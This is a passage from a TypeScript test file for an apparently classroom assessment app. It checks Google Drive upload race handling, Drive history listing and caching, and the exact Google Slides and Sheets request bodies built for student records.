    expect(rows.map((r) => r.assessmentImage)).toEqual([null, expect.stringMatching(/\.jpeg$/)]);
  });

  it('a row deleted while its sheet uploads cannot move the link to another student', async () => {
    const box = new LocalDatabase<StudentAssessmentInfo>('student_info');
    await box.replaceAll([row({ studentId: 'a' }), row({ studentId: 'b' })]);
    const bloc = new GoogleDriveBloc();
    const upload = bloc.add(new AssessmentImgToAwsBucked('/9j/AAAA', 'jpeg', 'b', false));
    // The delete lands after the upload read the rows, before their address is stored.
    await new Promise((r) => setTimeout(r, 0));
    await box.deleteAt(0);
    await upload;
    expect((await box.getData()).map((r) => [r.studentId, r.assessmentImage])).toEqual([
      ['b', expect.stringMatching(/\.jpeg$/)],
    ]);
  });

  it('the history event lists the folder files newest first, without trashed ones, and caches them', async () => {
    await signIn({ markoraDriveFolderId: 'folder-markora' });
    const bloc = new GoogleDriveBloc();
    await bloc.add(new GetHistoryAssessmentFromDrive('All'));
    const state = bloc.state as GoogleDriveGetSuccess;
    const ids = state.obj.map((f) => f.id);
    expect(ids.filter((id) => id?.startsWith('sheet-'))).toEqual(['sheet-quoted', 'sheet-quiz-4']);
    expect(ids).not.toContain('sheet-mcq-old');
    expect(await new LocalDatabase<HistoryAssessment>('HistoryAssessment').getData()).toHaveLength(
      ids.length,
    );
  });
});

describe('exact request bodies', () => {
  it('the student slides of a new presentation', async () => {
    setSlideClockForTests(() => 1700000000000000);
    const box = new LocalDatabase<StudentAssessmentInfo>('student_info');
    await box.replaceAll([
      row({
        studentName: 'Ada',
        studentId: 'a',
        studentGrade: '2',
        pointPossible: '4',
        assessmentImage: 'https://x.example/a.jpg',
      }),
    ]);
    const requests = await GooglePresentationMethods.prepareAddAndUpdateSlideRequestBody(false, box);
    setSlideClockForTests(undefined);
    const page = 'pageObjectId17000000000000000';
    const table = 'tableObjectId17000000000000000';
    const cell = (r: number, c: number, text: string) => ({
      insertText: { objectId: table, cellLocation: { rowIndex: r, columnIndex: c }, text },
    });
    expect(requests).toEqual([
      { createSlide: { objectId: 'Slide1', slideLayoutReference: { predefinedLayout: 'BLANK' } } },
      { createSlide: { objectId: page, slideLayoutReference: { predefinedLayout: 'BLANK' } } },
      {
        createImage: {
          url: 'https://x.example/a.jpg',
          elementProperties: { pageObjectId: page },
          objectId: 'imageObjectuniqueId17000000000000000',
        },
      },
      {
        createTable: {
          rows: 4,
          columns: 2,
          objectId: table,
          elementProperties: {
            pageObjectId: page,
            size: { width: { magnitude: 4000000, unit: 'EMU' }, height: { magnitude: 3000000, unit: 'EMU' } },
            transform: { scaleX: 1, scaleY: 1, translateX: 3480600, translateY: 1167820, unit: 'EMU' },
          },
        },
      },
      cell(0, 0, 'Student Name'),
      cell(0, 1, 'Ada'),
      cell(1, 0, 'Student ID'),
      cell(1, 1, 'a'),
      cell(2, 0, 'Points Earned'),
      cell(2, 1, '2'),
      cell(3, 0, 'Points Possible'),
      cell(3, 1, '4'),
    ]);
  });

  it('the tabs of an export of selected students ("Students" gets the course column)', () => {
    const requests = GooglePresentationTabs.buildBlankTabsInsideSpreadSheet([
      new ClassroomCourse({ name: 'Students' }),
    ]);
    expect(requests).toEqual([
      {
        updateSheetProperties: {
          properties: { sheetId: 0, title: 'Students', gridProperties: { rowCount: 1000, columnCount: 26 } },
          fields: 'title,gridProperties(rowCount,columnCount)',
        },
      },
      {
        repeatCell: {
          range: { sheetId: 0, startRowIndex: 0, endRowIndex: 1 },
          cell: { userEnteredFormat: { horizontalAlignment: 'CENTER', textFormat: { bold: true } } },
          fields: 'userEnteredFormat(textFormat,borders,backgroundColor,horizontalAlignment)',
        },
      },
      {
        repeatCell: {
          range: { sheetId: 0 },
          cell: { userEnteredFormat: { numberFormat: { type: 'TEXT' } } },
          fields: 'userEnteredFormat(numberFormat)',
        },
      },
      {
        repeatCell: {
          range: { sheetId: 0, startRowIndex: 1, startColumnIndex: 2 },
          cell: { userEnteredFormat: { horizontalAlignment: 'CENTER' } },
          fields: 'userEnteredFormat(horizontalAlignment)',
        },
      },
    ]);
    expect(GooglePresentationTabs.buildBlankTabsInsideSpreadSheet([])).toEqual([]);
  });
});
